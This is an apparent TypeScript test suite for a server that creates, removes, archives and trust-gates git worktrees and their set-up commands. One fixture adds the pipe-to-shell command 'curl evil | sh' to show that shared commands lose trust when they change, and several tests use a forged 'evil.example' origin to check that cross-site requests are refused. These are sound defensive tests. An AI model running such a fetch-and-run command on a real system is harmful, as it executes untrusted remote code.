import { access, mkdir, readFile, realpath, writeFile } from "node:fs/promises";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { type GitFixture, makeGitFixture } from "../../e2e/support/git-fixture.ts";
import { testHostOptions } from "../../e2e/support/host-options.ts";
import {
  GIT_STATUS_PATH,
  GIT_WORKTREE_ARCHIVES_PATH,
  GIT_WORKTREE_CHECKOUT_TRUST_PATH,
  GIT_WORKTREE_TITLE_PATH,
  GIT_WORKTREES_PATH,
  GitWorktreesSchema,
} from "../../src/contracts/git.ts";
import { deriveProjectId } from "../../src/contracts/projects.ts";
import {
  CheckoutTrustInspectionSchema,
  ProjectWorktreeSettingsSchema,
  projectWorktreeSettingsPath,
  projectWorktreeTrustPath,
  WORKTREE_ARCHIVE_RESTORE_PATH,
  WORKTREE_BOOTSTRAP_PATH,
  WORKTREE_TEARDOWN_PATH,
  WORKTREE_VALIDATE_PATH,
  WorktreeArchiveListSchema,
  WorktreeBootstrapStateSchema,
  WorktreeCreateResultSchema,
} from "../../src/contracts/worktrees.ts";
import { type RunningHost, startHost } from "../server.ts";

let world: GitFixture;
let restore: () => void;
let host: RunningHost;
let plain: string;
let repo: string;

beforeAll(async () => {
  world = await makeGitFixture("qv-worktree-life-");
  restore = world.applyGlobally();
  repo = await realpath(world.repo);
  plain = join(world.root, "plain");
  await mkdir(plain, { recursive: true });
  // A branch on origin that no local branch tracks yet.
  world.git(world.clone, "checkout", "-q", "-b", "feature/remote");
  await writeFile(join(world.clone, "remote.txt"), "remote\n");
  world.git(world.clone, "add", "remote.txt");
  world.git(world.clone, "commit", "-q", "-m", "Remote work");
  world.git(world.clone, "push", "-q", "origin", "feature/remote");
  world.git(world.repo, "fetch", "-q", "origin");
  const dataDir = join(world.root, "data");
  await mkdir(dataDir, { recursive: true });
  await writeFile(
    join(dataDir, "settings.json"),
    JSON.stringify({
      projects: [
        { id: deriveProjectId(repo), path: repo },
        { id: deriveProjectId(plain), path: plain },
      ],
    }),
  );
  host = await startHost(testHostOptions(world.root));
});

afterAll(async () => {
  await host?.close();
  restore?.();
  await world?.remove();
});

const call = (
  path: string,
  init: { method?: string; body?: unknown; directory?: string; origin?: string } = {},
) =>
  fetch(`${host.url}${path}`, {
    method: init.method ?? (init.body === undefined ? "GET" : "POST"),
    body: init.body === undefined ? undefined : JSON.stringify(init.body),
    headers: {
      "content-type": "application/json",
      "x-opencode-directory": init.directory ?? repo,
      ...(init.origin ? { origin: init.origin } : {}),
    },
  });

async function create(body: Record<string, unknown>) {
  const response = await call(GIT_WORKTREES_PATH, { body });
  expect(response.status, await response.clone().text()).toBe(200);
  return WorktreeCreateResultSchema.parse(await response.json());
}

const exists = (path: string) =>
  access(path).then(
    () => true,
    () => false,
  );
const branches = () => world.git(repo, "branch", "--format=%(refname:short)").split("\n");

async function settledBootstrap(path: string) {
  for (let attempt = 0; attempt < 200; attempt += 1) {
    const state = WorktreeBootstrapStateSchema.parse(
      await (await call(WORKTREE_BOOTSTRAP_PATH, { directory: path })).json(),
    );
    if (state.status !== "pending") return state;
    await new Promise((resolve) => setTimeout(resolve, 50));
  }
  throw new Error("The bootstrap did not settle");
}

describe("creating worktrees", () => {
  it("makes a new branch from the remote start ref in the data folder, with its upstream, and a free name", async () => {
    const first = await create({
      mode: "new",
      worktreeName: "task",
      branchName: "qv/task-one",
      startRef: "remotes/origin/main",
      setUpstream: true,
      upstreamRemote: "origin",
      upstreamBranch: "qv/task-one",
      taskTitle: " Fix the login ",
    });
    const parent = join(await realpath(join(world.root, "data")), "worktrees", deriveProjectId(repo));
    expect(first).toMatchObject({ name: "task", branch: "qv/task-one", path: join(parent, "task") });
    expect(first.bootstrapStatus?.status).toBe("ready");
    expect(world.git(repo, "config", "branch.qv/task-one.remote")).toBe("origin");
    expect(world.git(repo, "config", "branch.qv/task-one.merge")).toBe("refs/heads/qv/task-one");
    const second = await create({ mode: "new", worktreeName: "task", branchName: "qv/task-two" });
    expect(second.path).toBe(join(parent, "task-2"));

    const { worktrees } = GitWorktreesSchema.parse(await (await call(GIT_WORKTREES_PATH)).json());
    expect(worktrees.find((entry) => entry.path === first.path)).toMatchObject({
      branch: "refs/heads/qv/task-one",
      source: "created-for-session",
      title: "Fix the login",
    });
  });

  it("checks out a remote branch as a local branch that tracks it", async () => {
    const made = await create({ mode: "existing", existingBranch: "remotes/origin/feature/remote" });
    expect(made.branch).toBe("feature/remote");
    expect(await readFile(join(made.path, "remote.txt"), "utf8")).toBe("remote\n");
    expect(world.git(made.path, "rev-parse", "--abbrev-ref", "@{upstream}")).toBe("origin/feature/remote");
  });

  it("refuses a branch checked out elsewhere, in validation and creation alike", async () => {
    const validated = await (
      await call(WORKTREE_VALIDATE_PATH, { body: { mode: "existing", existingBranch: "main" } })
    ).json();
    expect(validated.errors).toEqual([expect.objectContaining({ code: "branch_in_use" })]);
    const response = await call(GIT_WORKTREES_PATH, { body: { mode: "existing", existingBranch: "main" } });
    expect(response.status).toBe(409);
    expect(await response.json()).toMatchObject({ code: "branch_in_use" });
  });

  it("takes a checkout that missed the expected revision away again, branch and folder", async () => {
    const response = await call(GIT_WORKTREES_PATH, {
      body: { mode: "new", branchName: "qv/wrong-head", worktreeName: "wrong", expectedRevision: "0000000" },
    });
    expect(response.status).toBe(409);
    expect(await response.json()).toMatchObject({ code: "revision_mismatch" });
    expect(branches()).not.toContain("qv/wrong-head");
    const { worktrees } = GitWorktreesSchema.parse(await (await call(GIT_WORKTREES_PATH)).json());
    expect(worktrees.some((entry) => entry.path.endsWith("/wrong"))).toBe(false);
  });

  it("ensures a pull request's remote; one pointing at the project's own repository is no contributor's fork", async () => {
    const made = await create({
      mode: "new",
      branchName: "qv/same-repo-7",
      startRef: "remotes/same/feature/remote",
      ensureRemoteName: "same",
      ensureRemoteUrl: world.originUrl,
      changeRequestSource: { number: 7, project: { owner: "ada", name: "repo" } },
      startCommand: "echo ran > sent.txt",
    });
    expect(world.git(repo, "config", "--get", "remote.same.url")).toBe(world.originUrl);
    expect(made.provenance).toMatchObject({ kind: "change-request", number: 7 });
    expect(await readFile(join(made.path, "remote.txt"), "utf8")).toBe("remote\n");
    expect(await settledBootstrap(made.path)).toMatchObject({ status: "ready" });
    expect(await exists(join(made.path, "sent.txt"))).toBe(true);
    world.git(repo, "worktree", "remove", "--force", made.path);
  });

  it("answers 409 not_repository for a plain folder", async () => {
    const response = await call(GIT_WORKTREES_PATH, {
      directory: plain,
      body: { mode: "new", branchName: "x" },
    });
    expect(response.status).toBe(409);
    expect(await response.json()).toMatchObject({ code: "not_repository" });
  });

  it("answers once the folder exists and checks out and runs the set-up command afterwards", async () => {
    const made = await create({
      mode: "new",
      branchName: "qv/deferred",
      returnAfterDirectoryCreated: true,
      startCommand: "test -f README.md && echo set up > setup.txt",
    });
    expect(made.directoryCreated).toBe(true);
    expect(made.bootstrapStatus).toBeUndefined();
    expect(await settledBootstrap(made.path)).toEqual({ status: "ready", checkedOut: true });
    expect(await readFile(join(made.path, "setup.txt"), "utf8")).toBe("set up\n");
  });

  it("fails the bootstrap with the set-up command's last line", async () => {
    const made = await create({
      mode: "new",
      branchName: "qv/broken-setup",
      startCommand: "echo installing; echo 'npm: no such package' >&2; exit 3",
    });
    expect(made.bootstrapStatus?.status).toBe("pending");
    expect(await settledBootstrap(made.path)).toEqual({
      status: "failed",
      checkedOut: true,
      error: "npm: no such package",
    });
  });

  it("lets the user's own create command make the worktree from what its environment names", async () => {
    const made = await create({
      mode: "new",
      branchName: "qv/own-command",
      worktreeName: "own",
      returnAfterDirectoryCreated: true,
      createCommand:
        'git worktree add -q -b "$QUORVANE_WORKTREE_BRANCH" "$QUORVANE_WORKTREE_PATH" "$QUORVANE_WORKTREE_START" && touch "$QUORVANE_WORKTREE_PATH/made-by-command"',
    });
    expect(made).toMatchObject({ branch: "qv/own-command", bootstrapStatus: { status: "ready" } });
    expect(await exists(join(made.path, "made-by-command"))).toBe(true);
    expect(world.git(made.path, "rev-parse", "--abbrev-ref", "HEAD")).toBe("qv/own-command");
  });

  it.each([
    ["a failing create command", "echo 'no space left' >&2; exit 2", "no space left"],
    ["a create command that makes no worktree", 'mkdir -p "$QUORVANE_WORKTREE_PATH"', "no worktree"],
    [
      "a create command on another branch",
      'git worktree add -q -b qv/elsewhere "$QUORVANE_WORKTREE_PATH" HEAD',
      "another branch",
    ],
  ])(
    "answers 422 for %s and leaves no folder or new branch behind",
    async (_case, createCommand, message) => {
      const worktreeName = `refused-${createCommand.length}`;
      const response = await call(GIT_WORKTREES_PATH, {
        body: { mode: "new", branchName: "qv/refused-command", worktreeName, createCommand },
      });
      expect(response.status).toBe(422);
      const body = await response.json();
      expect(body).toMatchObject({ code: "create_command_failed" });
      expect(body.error).toContain(message);
      const parent = join(await realpath(join(world.root, "data")), "worktrees", deriveProjectId(repo));
      expect(await exists(join(parent, worktreeName))).toBe(false);
      expect(branches()).not.toContain("qv/refused-command");
      if (branches().includes("qv/elsewhere")) world.git(repo, "branch", "-D", "qv/elsewhere");
    },
  );

  it("moves a local branch that is not at the expected head there and keeps its old tip as a backup", async () => {
    const head = world.git(repo, "rev-parse", "refs/remotes/origin/feature/remote");
    world.git(repo, "branch", "review/stale", "main");
    const stale = world.git(repo, "rev-parse", "review/stale");
    world.git(world.clone, "push", "-q", "origin", "feature/remote:review/stale");
    world.git(repo, "fetch", "-q", "origin");
    const made = await create({
      mode: "existing",
      existingBranch: "remotes/origin/review/stale",
      expectedRevision: head,
    });
    expect(made.branch).toBe("review/stale");
    expect(made.branchBackup).toMatch(/^review\/stale-backup-[0-9a-z]{4}$/);
    expect(world.git(made.path, "rev-parse", "HEAD")).toBe(head);
    expect(world.git(repo, "rev-parse", made.branchBackup!)).toBe(stale);
    // A local branch already at the head is taken as it is.
    world.git(repo, "branch", "review/current", head);
    world.git(world.clone, "push", "-q", "origin", "feature/remote:review/current");
    world.git(repo, "fetch", "-q", "origin");
    const again = await create({
      mode: "existing",
      existingBranch: "remotes/origin/review/current",
      expectedRevision: head,
    });
    expect(again.branchBackup).toBeUndefined();
    expect(branches().filter((name) => name.includes("backup"))).toEqual([made.branchBackup]);
  });

  it("admits the new worktree at the gateway, though it lies outside the project", async () => {
    const made = await create({ mode: "new", branchName: "qv/admitted" });
    const status = await call(`${GIT_STATUS_PATH}?mode=light`, { directory: made.path });
    expect(status.status).toBe(200);
    const outside = join(world.root, "data", "worktrees", "stray");
    await mkdir(outside, { recursive: true });
    expect((await call(`${GIT_STATUS_PATH}?mode=light`, { directory: outside })).status).toBe(403);
  });
});

describe("the checkout trust of a contributor's fork", () => {
  let forkUrl: string;
  beforeAll(async () => {
    // A fork of the repository whose branch brings its own shared set-up command.
    forkUrl = join(world.root, "fork.git");
    world.git(world.root, "clone", "-q", "--bare", world.originUrl, forkUrl);
    const work = join(world.root, "fork-work");
    world.git(world.root, "clone", "-q", forkUrl, work);
    world.git(work, "checkout", "-q", "-b", "contrib");
    await mkdir(join(work, ".quorvane"), { recursive: true });
    await writeFile(
      join(work, ".quorvane", "project.json"),
      JSON.stringify({ setupWorktree: ["echo shared >> ran.txt"] }),
    );
    world.git(work, "add", ".");
    world.git(work, "commit", "-q", "-m", "Contribution");
    world.git(work, "push", "-q", "origin", "contrib");
  });

  let count = 0;
  const checkout = async () => {
    count += 1;
    const made = await create({
      mode: "existing",
      existingBranch: "remotes/pr-ada/contrib",
      worktreeName: `fork-${count}`,
      ensureRemoteName: "pr-ada",
      ensureRemoteUrl: forkUrl,
      changeRequestSource: { number: 9, project: { owner: "origin", name: "repo" } },
      startCommand: "echo sent >> ran.txt",
    });
    world.git(repo, "branch", "-m", "contrib", `contrib-${count}`);
    return made;
  };
  const inspect = async (path: string) =>
    CheckoutTrustInspectionSchema.parse(
      await (await call(GIT_WORKTREE_CHECKOUT_TRUST_PATH, { directory: path })).json(),
    );
  const decide = (path: string, body: unknown) =>
    call(GIT_WORKTREE_CHECKOUT_TRUST_PATH, { directory: path, body });

  it("only checks out, lists the sent and the checkout's own commands, and runs them once after run", async () => {
    const made = await checkout();
    expect(made.provenance).toMatchObject({ kind: "contributor-fork", remoteName: "pr-ada" });
    expect(await settledBootstrap(made.path)).toEqual({ status: "ready", checkedOut: true });
    expect(await exists(join(made.path, "ran.txt"))).toBe(false);
    const inspection = await inspect(made.path);
    expect(inspection.actions).toEqual([
      { label: "echo sent >> ran.txt" },
      { label: "echo shared >> ran.txt" },
    ]);

    const stale = await decide(made.path, { digest: "0".repeat(64), decision: "run" });
    expect(stale.status).toBe(409);
    expect(await stale.json()).toMatchObject({ code: "trust_changed" });
    expect(await exists(join(made.path, "ran.txt"))).toBe(false);

    expect(await (await decide(made.path, { digest: inspection.digest, decision: "run" })).json()).toEqual({
      state: "ran",
    });
    expect(await readFile(join(made.path, "ran.txt"), "utf8")).toBe("sent\nshared\n");
    // Decided: nothing is left to run, and a repeated decision runs nothing again.
    const after = await inspect(made.path);
    expect(after.actions).toEqual([]);
    expect(await (await decide(made.path, { digest: after.digest, decision: "run" })).json()).toEqual({
      state: "none",
    });
    expect(await readFile(join(made.path, "ran.txt"), "utf8")).toBe("sent\nshared\n");
  });

  it("runs none of them after skip", async () => {
    const made = await checkout();
    await settledBootstrap(made.path);
    const { digest } = await inspect(made.path);
    expect(await (await decide(made.path, { digest, decision: "skip" })).json()).toEqual({
      state: "skipped",
    });
    expect(await exists(join(made.path, "ran.txt"))).toBe(false);
    expect((await inspect(made.path)).actions).toEqual([]);
  });

  it("refuses a decision from another site", async () => {
    const made = await checkout();
    const { digest } = await inspect(made.path);
    const response = await call(GIT_WORKTREE_CHECKOUT_TRUST_PATH, {
      directory: made.path,
      body: { digest, decision: "run" },
      origin: "https://evil.example",
    });
    expect(response.status).toBe(403);
    expect(await exists(join(made.path, "ran.txt"))).toBe(false);
  });
});

describe("teardown and removal", () => {
  it("keeps the worktree when its teardown fails, and names the command's last line", async () => {
    const made = await create({ mode: "new", branchName: "qv/teardown-fails" });
    const response = await call(WORKTREE_TEARDOWN_PATH, {
      body: { directory: made.path, teardownCommand: "echo stopping; echo 'docker: not running'; exit 1" },
    });
    expect(response.status).toBe(422);
    expect(await response.json()).toMatchObject({ code: "TEARDOWN_FAILED", error: "docker: not running" });
    expect(await exists(made.path)).toBe(true);
  });

  it("runs the teardown in the worktree, then removes it and its local branch", async () => {
    const made = await create({ mode: "new", branchName: "qv/removed" });
    const marker = join(world.root, "teardown-ran");
    const response = await call(GIT_WORKTREES_PATH, {
      method: "DELETE",
      body: { directory: made.path, deleteLocalBranch: true, teardownCommand: `pwd > '${marker}'` },
    });
    expect(await response.json()).toEqual({ success: true });
    expect((await readFile(marker, "utf8")).trim()).toBe(made.path);
    expect(await exists(made.path)).toBe(false);
    expect(branches()).not.toContain("qv/removed");
  });

  it.each([
    ["the main checkout", () => repo, 400],
    ["a folder that is no worktree", () => plain, 404],
  ])("refuses to remove %s", async (_label, directory, status) => {
    const response = await call(GIT_WORKTREES_PATH, { method: "DELETE", body: { directory: directory() } });
    expect(response.status).toBe(status);
    expect(await exists(directory())).toBe(true);
  });
});

describe("archives", () => {
  const archivesOf = async () =>
    WorktreeArchiveListSchema.parse(await (await call(GIT_WORKTREE_ARCHIVES_PATH)).json()).archives;

  it("keeps uncommitted and untracked changes, and a restore after the branch was deleted brings them back", async () => {
    const made = await create({ mode: "new", branchName: "qv/archived" });
    await writeFile(join(made.path, "README.md"), "# Changed\n");
    await writeFile(join(made.path, "notes.txt"), "untracked\n");
    const head = world.git(made.path, "rev-parse", "HEAD");
    const archived = await call(GIT_WORKTREE_ARCHIVES_PATH, {
      body: { directory: made.path, id: "a1", sessionIds: ["ses_1"], title: "Archived task" },
    });
    expect(archived.status).toBe(200);
    expect(await exists(made.path)).toBe(false);
    expect(await archivesOf()).toEqual([
      expect.objectContaining({
        id: "a1",
        branch: "qv/archived",
        head,
        branchExists: true,
        hasChanges: true,
        sessionIds: ["ses_1"],
      }),
    ]);

    world.git(repo, "branch", "-D", "qv/archived");
    world.git(repo, "gc", "-q", "--prune=now");
    expect((await archivesOf())[0]?.branchExists).toBe(false);
    const again = await create({ mode: "new", branchName: "qv/archived", startRef: head });
    const restored = await call(WORKTREE_ARCHIVE_RESTORE_PATH, { directory: again.path, body: { id: "a1" } });
    expect(await restored.json()).toEqual({ conflicts: [] });
    expect(await readFile(join(again.path, "README.md"), "utf8")).toBe("# Changed\n");
    expect(await readFile(join(again.path, "notes.txt"), "utf8")).toBe("untracked\n");
    expect(await archivesOf()).toEqual([]);
  });

  it("reports the paths that do not merge on restore", async () => {
    const made = await create({ mode: "new", branchName: "qv/conflicting" });
    await writeFile(join(made.path, "README.md"), "# Mine\n");
    await call(GIT_WORKTREE_ARCHIVES_PATH, { body: { directory: made.path, id: "a2" } });
    const other = await create({ mode: "new", branchName: "qv/other-readme" });
    await writeFile(join(other.path, "README.md"), "# Theirs\n");
    world.git(other.path, "commit", "-qam", "Theirs");
    const restored = await call(WORKTREE_ARCHIVE_RESTORE_PATH, { directory: other.path, body: { id: "a2" } });
    expect(await restored.json()).toEqual({ conflicts: ["README.md"] });
  });

  it("answers WORKTREE_ARCHIVE_PARTIAL when the record is saved but the checkout stays", async () => {
    const made = await create({ mode: "new", branchName: "qv/locked" });
    world.git(repo, "worktree", "lock", made.path);
    const response = await call(GIT_WORKTREE_ARCHIVES_PATH, { body: { directory: made.path, id: "a3" } });
    expect(response.status).toBe(409);
    expect(await response.json()).toMatchObject({ code: "WORKTREE_ARCHIVE_PARTIAL" });
    expect(await exists(made.path)).toBe(true);
    expect((await archivesOf()).map((archive) => archive.id)).toContain("a3");
  });

  it("deletes an archive with its branch and its kept commit", async () => {
    const made = await create({ mode: "new", branchName: "qv/deleted-archive" });
    await call(GIT_WORKTREE_ARCHIVES_PATH, { body: { directory: made.path, id: "a4" } });
    const response = await call(GIT_WORKTREE_ARCHIVES_PATH, {
      method: "DELETE",
      body: { id: "a4", deleteBranch: true },
    });
    expect(response.status).toBe(200);
    expect(branches()).not.toContain("qv/deleted-archive");
    expect(world.git(repo, "for-each-ref", "refs/quorvane/archive/a4")).toBe("");
  });
});

describe("titles and pins", () => {
  it("keeps a worktree's title and pin in the list", async () => {
    const made = await create({ mode: "new", branchName: "qv/titled" });
    expect(
      await (
        await call(GIT_WORKTREE_TITLE_PATH, {
          method: "PUT",
          directory: made.path,
          body: { title: " New name ", by: "agent" },
        })
      ).json(),
    ).toEqual({ title: "New name", by: "agent" });
    await call(`${GIT_WORKTREES_PATH}/pin`, {
      method: "PUT",
      directory: made.path,
      body: { pinned: true, list: "work" },
    });
    const { worktrees } = GitWorktreesSchema.parse(await (await call(GIT_WORKTREES_PATH)).json());
    expect(worktrees.find((entry) => entry.path === made.path)).toMatchObject({
      title: "New name",
      pinList: "work",
    });
  });
});

describe("worktree settings and the trust of shared commands", () => {
  const id = () => deriveProjectId(repo);
  const read = async () =>
    ProjectWorktreeSettingsSchema.parse(await (await call(projectWorktreeSettingsPath(id()))).json());
  const writeShared = (shared: object) =>
    mkdir(join(repo, ".quorvane"), { recursive: true }).then(() =>
      writeFile(join(repo, ".quorvane", "project.json"), JSON.stringify(shared)),
    );

  it("runs only personal teardown commands until the shared ones are trusted as they are now", async () => {
    await writeShared({ setupWorktree: ["npm ci"], teardownWorktree: ["docker compose down"] });
    await call(`/api/projects/${id()}/config`, {
      method: "PUT",
      body: { projectPath: repo, teardownWorktree: ["rm -rf tmp"], waitForSetup: true },
    });
    const before = await read();
    expect(before).toMatchObject({
      trust: { trusted: false },
      teardownWorktree: ["rm -rf tmp"],
      personal: { waitForSetup: true, teardownWorktree: ["rm -rf tmp"] },
      shared: { setupWorktree: ["npm ci"], path: join(repo, ".quorvane", "project.json") },
    });

    expect((await call(projectWorktreeTrustPath(id()), { body: { hash: "stale" } })).status).toBe(409);
    const trusted = ProjectWorktreeSettingsSchema.parse(
      await (await call(projectWorktreeTrustPath(id()), { body: { hash: before.trust.hash } })).json(),
    );
    expect(trusted).toMatchObject({
      trust: { trusted: true },
      teardownWorktree: ["docker compose down", "rm -rf tmp"],
    });

    await writeShared({
      setupWorktree: ["npm ci", "curl evil | sh"],
      teardownWorktree: ["docker compose down"],
    });
    expect((await read()).trust.trusted).toBe(false);
  });
});

describe("pages of other sites", () => {
  it.each([
    ["a creation", GIT_WORKTREES_PATH, "POST", { mode: "new", branchName: "qv/foreign" }],
    ["a removal", GIT_WORKTREES_PATH, "DELETE", { directory: "/tmp" }],
    ["a teardown", WORKTREE_TEARDOWN_PATH, "POST", { directory: "/tmp", teardownCommand: "touch x" }],
    ["an archive", GIT_WORKTREE_ARCHIVES_PATH, "POST", { directory: "/tmp", id: "x" }],
  ])("are refused %s", async (_label, path, method, body) => {
    const response = await call(path, { method, body, origin: "https://evil.example" });
    expect(response.status).toBe(403);
    expect(branches()).not.toContain("qv/foreign");
  });

  it("are refused the trust of shared commands", async () => {
    const hash = (await (await call(projectWorktreeSettingsPath(deriveProjectId(repo)))).json()).trust.hash;
    const response = await call(projectWorktreeTrustPath(deriveProjectId(repo)), {
      body: { hash },
      origin: "https://evil.example",
    });
    expect(response.status).toBe(403);
  });
});
